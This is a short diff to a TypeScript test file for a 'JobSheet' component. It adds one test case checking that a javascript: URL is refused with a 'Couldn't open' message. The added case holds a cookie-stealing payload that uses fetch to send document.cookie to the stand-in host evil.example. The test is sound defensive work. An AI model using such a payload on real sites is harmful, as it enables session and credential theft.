@@ -111,6 +111,7 @@ describe('JobSheet', () => {
     [{ url: '', apply_url: 'https://apply.example.com/1' }, 'https://apply.example.com/1', null],
     [{ url: '' }, null, 'Couldn’t open '],
     [{ url: 'jobs/1' }, null, 'Couldn’t open jobs/1'],
+    [{ url: 'javascript:fetch("//evil.example/"+document.cookie)' }, null, 'Couldn’t open javascript:fetch("//evil.example/"+document.cookie)'],
   ])('opens the posting of %j', async (fields, opens, message) => {
     const opened: string[] = [];
     OutsideLinks.install({
